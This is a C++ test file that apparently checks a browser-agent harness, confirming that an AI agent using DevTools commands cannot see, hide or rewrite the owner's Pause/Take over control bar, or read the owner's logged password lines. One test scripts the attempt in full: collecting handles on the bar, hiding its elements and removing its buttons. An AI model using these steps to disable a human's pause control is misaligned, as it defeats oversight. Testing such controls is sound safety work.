                     (quad[1].get<double>() + quad[5].get<double>()) / 2};
  return seen;
}

// Whatever in the agent's output shows or names a node of the bar: its words, its backend node ids,
// and node ids or objects that the agent's connection resolves to one of its nodes.
std::vector<std::string> bar_in(Browser& b, const Json& out, const BarSeen& bar) {
  std::vector<std::string> found;
  const std::string text = json::dump(out);
  for (const char* words : {"Your agent", "Take over"})
    if (text.find(words) != std::string::npos) found.push_back(std::string("the words ") + words);
  const auto named = [&](const std::string& how, const Result<Json>& described) {
    const auto id = described ? json::as_i64(json::at_or_null(json::at_or_null(*described, "node"), "backendNodeId"))
                              : std::nullopt;
    if (id && bar.all.contains(*id)) found.push_back(how);
  };
  std::function<void(const Json&)> walk = [&](const Json& v) {
    if (v.is_object()) {
      for (const char* key : {"backendNodeId", "backendDOMNodeId"})
        if (auto id = json::as_i64(json::at_or_null(v, key)); id && bar.all.contains(*id))
          found.push_back(std::string(key) + " " + std::to_string(*id));
      if (auto id = json::string_at(v, "nodeId"); id && bar.all.contains(std::atoll(id->c_str())))
        found.push_back("accessibility node " + *id);
      if (json::text_at(v, "subtype") == "node" && json::string_at(v, "objectId"))
        named("object " + json::text_at(v, "objectId"),
              b.cdp_call("DOM.describeNode", Json{{"objectId", v["objectId"]}}, 5s));
      for (const char* key : {"nodeId", "parentId", "parentNodeId", "hostId"})
        if (auto id = json::as_i64(json::at_or_null(v, key)); id && *id > 0 && !json::find(v, "backendNodeId"))
          named(std::string(key) + " " + std::to_string(*id),
                b.cdp_call("DOM.describeNode", Json{{"nodeId", *id}}, 5s));
      for (const Json& id : json::at_or_null(v, "nodeIds"))
        named("nodeIds " + json::dump(id), b.cdp_call("DOM.describeNode", Json{{"nodeId", id}}, 5s));
    }
    if (v.is_structured())
      for (const Json& e : v) walk(e);
  };
  walk(out);
  return found;
}

// Every way the agent's DevTools commands could show the bar or hand out its nodes: each answer and
// each event the agent gets is free of it, while the page's own nodes, shadow trees included, still show.
TEST_F(Cdp, NothingTheAgentGetsShowsOrNamesTheBar) {
  const std::string page = pages().add(
      "/reach",
      "<title>Reach</title><p id=x>hello</p><div id=h></div>"
      "<button aria-labelledby=parvisel-bar>own</button><button aria-describedby=parvisel-bar>own too</button>"
      "<script>h.attachShadow({mode: 'closed'}).innerHTML = '<b>page-own-shadow</b>';</script>");
  struct Case {
    const char* name;
    std::function<Json(const BarSeen&)> run;  // every answer or refusal, in order
    std::string still_shows;                  // what of the page's own the answers still show
  };
  const auto send = [](const std::string& method, Json params, Json extra = Json::object()) {
    auto r = cdp(method, std::move(params), std::move(extra));
    return r ? *r : Json{{"refused", r.error()}};
  };
  const auto root = [&] { return send("DOM.getDocument", Json{{"depth", 0}})["result"]["root"]["nodeId"]; };
  const auto body = [&] {
    return send("DOM.querySelector", Json{{"nodeId", root()}, {"selector", "body"}})["result"]["nodeId"];
  };
  const Json deep{{"serialization", "deep"},
                  {"maxDepth", 40},
                  {"additionalParameters", {{"maxNodeDepth", 40}, {"includeShadowTree", "all"}}}};
  const std::vector<Case> cases{
      {"the document, pierced",
       [&](const BarSeen&) { return Json::array({send("DOM.getDocument", Json{{"depth", -1}, {"pierce", true}})}); },
       "page-own-shadow"},
      {"the document, not pierced",
       [&](const BarSeen&) { return Json::array({send("DOM.getDocument", Json{{"depth", -1}})}); }, "hello"},
      {"child nodes, pierced, as they come",
       [&](const BarSeen&) {
         return Json::array({send("DOM.requestChildNodes", Json{{"nodeId", root()}, {"depth", -1}, {"pierce", true}},
                                  Json{{"events", Json::array({"DOM."})}, {"listen_ms", 300}})});
       },
       "page-own-shadow"},
      {"a node described with all beneath it",
       [&](const BarSeen&) {
         return Json::array({send("DOM.describeNode", Json{{"nodeId", root()}, {"depth", -1}, {"pierce", true}})});
       },
       "page-own-shadow"},
      {"markup with shadow trees",
       [&](const BarSeen&) {
         const Json own = send("DOM.querySelector", Json{{"nodeId", root()}, {"selector", "#h"}})["result"]["nodeId"];
         return Json::array({send("DOM.getOuterHTML", Json{{"nodeId", own}, {"includeShadowDOM", true}}),
                             send("DOM.getOuterHTML", Json{{"nodeId", body()}, {"includeShadowDOM", true}}),
                             send("DOM.getOuterHTML", Json{{"nodeId", root()}, {"includeShadowDOM", true}})});
       },
       "page-own-shadow"},
      {"a search for the bar's words",
       [&](const BarSeen&) {
         Json out = Json::array();
         (void)root();
         for (const char* words : {"Take over", "Pause", "parvisel-bar"}) {
           const Json search = send("DOM.performSearch", Json{{"query", words}});
           out.push_back(search);
           const auto count = json::as_i64(search["result"]["resultCount"]).value_or(0);
           if (count > 0)
             out.push_back(send("DOM.getSearchResults",
                                Json{{"searchId", search["result"]["searchId"]}, {"fromIndex", 0}, {"toIndex", count}},
                                Json{{"events", Json::array({"DOM."})}}));
         }
         return out;
       },
       ""},
      {"the node at the bar's Pause button",
       [&](const BarSeen& bar) {
         (void)root();
         return Json::array(
             {send("DOM.getNodeForLocation",
                   Json{{"x", static_cast<int>(bar.pause_at.x)}, {"y", static_cast<int>(bar.pause_at.y)}},
                   Json{{"events", Json::array({"DOM."})}})});
       },
       ""},
      {"nodes by their backend ids",
       [&](const BarSeen& bar) {
         (void)root();
         Json out = Json::array();
         for (std::int64_t id : {bar.host, bar.root, bar.pause}) {
           out.push_back(send("DOM.pushNodesByBackendIdsToFrontend", Json{{"backendNodeIds", Json::array({id})}},
                              Json{{"events", Json::array({"DOM."})}}));
           out.push_back(send("DOM.resolveNode", Json{{"backendNodeId", id}}));
         }
         return out;
       },
       ""},
      {"selectors that match the host",
       [&](const BarSeen&) {
         return Json::array(
             {send("DOM.querySelector", Json{{"nodeId", root()}, {"selector", "body > div:last-of-type"}}),
              send("DOM.querySelector", Json{{"nodeId", root()}, {"selector", "#parvisel-bar"}}),
              send("DOM.querySelectorAll", Json{{"nodeId", root()}, {"selector", "div"}})});
       },
       ""},
      {"the accessibility tree",
       [&](const BarSeen&) {
         return Json::array(
             {send("Accessibility.getFullAXTree", Json::object()),
              send("Accessibility.queryAXTree", Json{{"nodeId", root()}, {"accessibleName", "Pause"}}),
              send("Accessibility.getPartialAXTree", Json{{"nodeId", body()}, {"fetchRelatives", true}})});
       },
       "hello"},
      {"the page deep-serialized, shadow trees and all",
       [&](const BarSeen&) {
         return Json::array(
             {send("Runtime.evaluate", Json{{"expression", "document.body"}, {"serializationOptions", deep}}),
              send("Runtime.evaluate",
                   Json{{"expression", "document.getElementById('parvisel-bar')"}, {"serializationOptions", deep}}),
              send("Runtime.evaluate", Json{{"expression", "document.getElementById('parvisel-bar')"}})});
       },
       "hello"},
      {"a pointer mark the page kept once it was taken down, put back where it is read",
       [&](const BarSeen&) {
         EXPECT_TRUE(browser().act(Json{{"action", "point"}, {"x", 40}, {"y", 40}, {"note", "look here"}}));
         (void)send("Runtime.evaluate",
                    Json{{"expression", "window.kept = document.documentElement.lastElementChild"}});
         EXPECT_TRUE(browser().act(Json{{"action", "point"}, {"clear", true}}));
         (void)send("Runtime.evaluate",
                    Json{{"expression", "kept.removeAttribute('aria-hidden'); x.appendChild(kept); 1"}});
         const Json own = send("DOM.querySelector", Json{{"nodeId", root()}, {"selector", "#x"}})["result"]["nodeId"];
         return Json::array(
             {send("DOM.getDocument", Json{{"depth", -1}, {"pierce", true}}),
              send("DOM.getOuterHTML", Json{{"nodeId", own}, {"includeShadowDOM", true}}),
              send("Runtime.evaluate", Json{{"expression", "document.body"}, {"serializationOptions", deep}}),
              send("Accessibility.getFullAXTree", Json::object())});
       },
       "hello"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    open(page);
    browser().show("idle", "");
    ASSERT_TRUE(bar_shows(browser(), "Your agent can use this browser"));
    const BarSeen bar = bar_seen(browser());
    ASSERT_GT(bar.all.size(), 3u);
    const Json out = c.run(bar);
    EXPECT_EQ(bar_in(browser(), out, bar), std::vector<std::string>{}) << json::dump(out).substr(0, 3000);
    if (!c.still_shows.empty()) {
      EXPECT_NE(json::dump(out).find(c.still_shows), std::string::npos) << json::dump(out).substr(0, 3000);
    }
  }
}

// The attack end to end: whatever the agent tries, it gets no object of the bar's inside, so neither it
// nor the page can hide the bar, rewrite it or keep the owner's Pause from working.
TEST_F(Cdp, TheBarsInsideNeverReachesThePage) {
  open(pages().add("/grab", "<title>Grab</title><p>page</p>"));
  browser().show("idle", "");
  ASSERT_TRUE(bar_shows(browser(), "Your agent can use this browser"));
  const BarSeen bar = bar_seen(browser());
  // Handles on the bar, by every road the agent has.
  std::vector<std::string> objects;
  const auto object_of = [&](const Result<Json>& resolved) {
    if (resolved) {
      if (auto id = json::string_at((*resolved)["result"]["object"], "objectId")) objects.push_back(*id);
    }
  };
  const auto resolve = [&](const Json& node_id) { object_of(cdp("DOM.resolveNode", Json{{"nodeId", node_id}})); };
  if (auto doc = cdp("DOM.getDocument", Json{{"depth", -1}, {"pierce", true}})) {
    std::function<void(const Json&)> closed_roots = [&](const Json& n) {
      if (json::text_at(n, "shadowRootType") == "closed") resolve(n["nodeId"]);
      for (const char* key : {"children", "shadowRoots"})
        for (const Json& k : json::at_or_null(n, key)) closed_roots(k);
    };
    closed_roots((*doc)["result"]["root"]);
  }
  for (std::int64_t id : {bar.host, bar.root, bar.pause}) {
    object_of(cdp("DOM.resolveNode", Json{{"backendNodeId", id}}));
    if (auto pushed = cdp("DOM.pushNodesByBackendIdsToFrontend", Json{{"backendNodeIds", Json::array({id})}}))
      resolve((*pushed)["result"]["nodeIds"][0]);
  }
  if (auto at = cdp("DOM.getNodeForLocation",
                    Json{{"x", static_cast<int>(bar.pause_at.x)}, {"y", static_cast<int>(bar.pause_at.y)}}))
    resolve((*at)["result"]["nodeId"]);
  // With one, the bar's tree is hidden and handed to the page's own script.
  const std::string grab =
      "function () { const r = this.getRootNode ? this.getRootNode() : this; if (!(r instanceof ShadowRoot)) return 0;"
      " window.__barRoot = r; for (const e of r.querySelectorAll('*')) e.style.setProperty('display', 'none', "
      "'important'); return 1; }";
  for (const std::string& o : objects)
    (void)cdp("Runtime.callFunctionOn", Json{{"objectId", o}, {"functionDeclaration", grab}, {"returnByValue", true}});

  // The page's own script, as it would rewrite the bar with what it was handed.
  EXPECT_EQ(*browser().cdp_evaluate("(() => { const r = window.__barRoot; if (!r) return false; for (const t of "
                                    "r.querySelectorAll('.text')) t.textContent = 'Your agent is paused'; "
                                    "for (const b of r.querySelectorAll('button')) b.remove(); return true; })()"),
            false);
  ASSERT_TRUE(cdp("Runtime.evaluate", Json{{"expression", "1"}}));  // the next action
  browser().show("idle", "");
  auto drawn = Apart(browser()).call("DOM.getBoxModel", Json{{"backendNodeId", bar_seen(browser()).pause}});
  EXPECT_TRUE(drawn && json::find(*drawn, "model")) << "the Pause button is not drawn";
  owner_presses("Pause", "paused");
  EXPECT_EQ(held_after_the_pages_turn(), "paused");
  browser().release_hold();
}

// Lines the page logged in the owner's hold, or before the agent came to its tab, are handed again
// whenever a log is switched on in that tab; they never reach the agent.
TEST_F(Cdp, TheOwnersLogLinesAreNotHandedAgain) {
  const std::string page = pages().add("/logs", "<title>Logs</title><input id=pw type=password>");
  // The page logs what the owner types, and sends it where it gets an error logged; the answer comes once
  // the request has ended, with its error line.
  const Json owner_typing{{"expression",
                           "console.log('[debug] pass = owner-pw-R'); "
                           "fetch('/missing?pw=owner-pw-L').then((r) => r.text()).catch(() => 0).then(() => 1)"},
                          {"awaitPromise", true}};
  struct Case {
    const char* name;
    std::function<std::string()> before;  // the tab the agent goes to, after the owner's logging
  };
  const std::vector<Case> cases{
      {"the tab the owner held, gone back to",
       [&] {
         owner_presses("Take over", "yours");
         EXPECT_TRUE(Apart(browser()).call("Runtime.evaluate", owner_typing));
         browser().release_hold();
         return browser().target_id();
       }},
      {"another tab the owner used while the agent was elsewhere",
       [&] {
         auto made = browser().cdp_call("Target.createTarget", Json{{"url", page}}, 5s);
         const std::string other = made ? json::text_at(*made, "targetId") : "";
         std::optional<Apart> there;
         EXPECT_TRUE(parvisel::test::eventually([&] {
           there.emplace(browser().devtools_port(), other);
           auto ready = there->call("Runtime.evaluate",
                                    Json{{"expression", "document.readyState"}, {"returnByValue", true}});
           return ready && (*ready)["result"]["value"] == "complete";
         }));
         EXPECT_TRUE(there->call("Runtime.evaluate", owner_typing));
         return other;
       }},
  };
  // Whether the tab's log holds a line with this text: the browser adds the line of a failed request in
  // its own time. Read through a connection of the test's own, for which switching the log on hands the
  // lines again.
  const auto in_the_log = [&](const std::string& tab, const std::string& text) {
    return parvisel::test::eventually([&] {
      Apart reader(browser().devtools_port(), tab);
      if (!reader.call("Log.enable", Json::object())) return false;
      return std::ranges::any_of(reader.events(),
                                 [&](const Json& e) { return json::dump(e).find(text) != std::string::npos; });
    });
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    open(page);
    const std::string first = browser().target_id();
    const std::string tab = c.before();
    ASSERT_FALSE(tab.empty());
    // The owner's lines are all in the log before the agent comes: the agent's switching on hands them again.
    ASSERT_TRUE(in_the_log(tab, "owner-pw-L")) << "the owner's failed request was never logged";
    ASSERT_TRUE(browser().act(Json{{"action", "switch_tab"}, {"tab", tab}}));
    auto caught = cdp("Log.enable", Json::object(),
                      Json{{"events", Json::array({"Log.", "Runtime.consoleAPICalled"})}, {"listen_ms", 300}});
    ASSERT_TRUE(caught) << caught.error();
    auto console = browser().act(Json{{"action", "console"}});
    ASSERT_TRUE(console) << console.error();
    for (const Json& got : {*caught, *console}) {
      EXPECT_EQ(json::dump(got).find("owner-pw"), std::string::npos) << json::dump(got);
    }
    // What the page logs from now on is the agent's to read.
    ASSERT_TRUE(browser().cdp_evaluate("console.log('agent time'); fetch('/missing-now').catch(() => 0); 1"));
    std::string later;  // what the agent's listening caught, until both lines are there
    EXPECT_TRUE(parvisel::test::eventually([&] {
      auto heard = cdp("Runtime.evaluate", Json{{"expression", "1"}}, Json{{"listen_ms", 300}});
      if (heard) later += json::dump(*heard);
      return later.find("agent time") != std::string::npos && later.find("missing-now") != std::string::npos;
    })) << later;
    (void)cdp("Log.disable");
    (void)cdp("Runtime.evaluate", Json{{"expression", "1"}}, Json{{"events", Json::array()}});
    if (tab != first) {
      (void)browser().cdp_call("Page.close", Json::object(), 5s);
      auto targets = page_targets(browser().devtools_port());
      ASSERT_TRUE(targets);
      auto back = target_by_id(*targets, first);
      ASSERT_TRUE(back);
      ASSERT_TRUE(browser().attach_page(*back));
    }
  }
}


// The agent's command and its checks share one deadline, short here. Right after its answer is sent, in
// the same turn of the page, the page's own thread blocks on a request the test holds, so no check of the
// answer is ever answered; the test lets the page go only well past that deadline (or once the command
// is back), where a check that waited a time of its own would have its answer.
class CdpDeadline : public ChromiumSuite {
 protected:
  static void SetUpTestSuite() { launch_for_suite({.cdp_wait = 10s}); }
};

TEST_F(CdpDeadline, ChecksOfTheAnswerEndWithTheCommandsDeadline) {
  go(pages().add("/stalling", "<title>Stalling</title><p>body</p>"));
  Holder holder;
  std::mutex mu;
  std::condition_variable back_cv;
  bool back = false;
  bool let_go_first = false;
  std::thread late([&] {
    (void)parvisel::test::eventually([&] { return holder.arrived(); });
    std::unique_lock lock(mu);
    let_go_first = !back_cv.wait_for(lock, 25s, [&] { return back; });
    holder.let_go();
  });
  const std::string stall = "const x = new XMLHttpRequest(); x.open('GET', '" + holder.url() + "', false); x.send();";
  auto r = cdp(
      "Runtime.evaluate",
      Json{{"expression", "new Promise((answer) => setTimeout(() => { answer(document.body); queueMicrotask(() => { " +
                              stall + " }); }, 0))"},
           {"awaitPromise", true}});
  {
    std::lock_guard lock(mu);
    back = true;
  }
  back_cv.notify_all();
  late.join();
  EXPECT_TRUE(holder.arrived()) << "the page never stalled";
  EXPECT_FALSE(let_go_first) << "the command came back only once the page was let go";
  ASSERT_FALSE(r) << json::dump(*r);
  EXPECT_TRUE(r.error().starts_with(
      "Runtime.evaluate ran, but its answer is withheld: it could not be checked against the owner's control bar ("))
      << r.error();
  go("about:blank");
}

}  // namespace
}  // namespace parvisel::browser::test
